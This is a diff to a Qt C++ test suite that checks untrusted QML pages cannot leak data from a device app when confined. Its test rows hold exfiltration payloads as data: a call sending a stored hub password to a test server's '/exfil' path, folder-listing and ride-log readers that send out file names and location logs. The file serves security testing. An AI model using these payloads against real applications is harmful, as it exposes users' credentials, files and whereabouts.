@@ -96,6 +96,10 @@ void TestDeviceUi::initTestCase()
     QVERIFY(worker.open(QIODevice::WriteOnly));
     worker.write("WorkerScript.onMessage = function(m) { WorkerScript.sendMessage({ v: \"worker-ran\" }) }\n");
     worker.close();
+    QFile ride(m_dir.filePath("ride.csv"));
+    QVERIFY(ride.open(QIODevice::WriteOnly));
+    ride.write("time;speed\n0;1.5\n");
+    ride.close();
     QDesktopServices::setUrlHandler(QStringLiteral("http"), this, "openInBrowser");
     QSettings().setValue("probe", "settings-secret");
 
@@ -254,11 +258,12 @@ void TestDeviceUi::attacksFail_data()
     QTest::newRow("open in the browser") << ""
                                          << "Qt.openUrlExternally(\"%SERVER%/exfil?\" + ZelkIf.getLastTcpHubZelkPass())"
                                          << "" << true << "" << false;
-    QTest::newRow("folder listing") << "import Qt.labs.folderlistmodel 2.12"
-                                    << ""
-                                    << "FolderListModel { folder: \"file://%DIR%\"; onCountChanged: if (count > 0) "
-                                       "page.send(get(0, \"fileName\")) }"
-                                    << false << "secret.txt" << false;
+    QTest::newRow("folder listing")
+        << "import Qt.labs.folderlistmodel 2.12"
+        << ""
+        << "FolderListModel { folder: \"file://%DIR%\"; onStatusChanged: if (status === FolderListModel.Ready) { "
+           "var n = []; for (var i = 0; i < count; i++) n.push(get(i, \"fileName\")); page.send(n.join()) } }"
+        << false << "secret.txt" << false;
     QTest::newRow("worker script from a file")
         << ""
         << "worker.sendMessage({})"
@@ -280,6 +285,12 @@ void TestDeviceUi::attacksFail_data()
         << "Canvas { width: 20; height: 20; onAvailableChanged: if (available) { var c = getContext(\"2d\"); "
            "c.fillStyle = \"red\"; c.fillRect(0, 0, 20, 20); page.send(save(\"%TARGET_PNG%\")) } }"
         << true << "true" << true;
+    // The ride logs (with where the rider went), which the logs view lists, exports and removes.
+    QTest::newRow("ride logs") << "import Drommel.zelk.logreview 1.0"
+                               << "logs.refresh()"
+                               << "LogIndex { id: logs; directory: \"%DIR%\"; "
+                                  "onEntriesChanged: page.send(JSON.stringify(entries)) }"
+                               << false << "ride.csv" << false;
     // The application's name decides where its settings and data are kept.
     QTest::newRow("application renamed") << ""
                                          << "Qt.application.name = \"renamed\"; send(Qt.application.name)"
@@ -308,14 +319,14 @@ void TestDeviceUi::attacksFail()
 
     // The old way: the attack reaches the server (its report comes last).
     const int before = m_server.hitsStartingWith("/exfil");
-    QObject *oldPage = runUnconfined(qml);
+    // Once its report arrived it goes (also after a failure), so that nothing it watches sends again later.
+    std::unique_ptr<QObject> oldPage(runUnconfined(qml));
     QVERIFY(oldPage);
     QTRY_VERIFY_WITH_TIMEOUT(m_server.hitsStartingWith("/exfil") > before, 10000);
     if (!leak.isEmpty())
         QVERIFY2(oldPage->property("got").toString().contains(leak), qPrintable(oldPage->property("got").toString()));
     QCOMPARE(plantedAny(), writes);
-    // Its report arrived; it goes now, so that nothing it watches (a folder) sends again later.
-    delete oldPage;
+    oldPage.reset();
     for (const QString &file : planted)
         QFile::remove(file);
     QCoreApplication::setApplicationName(appName);
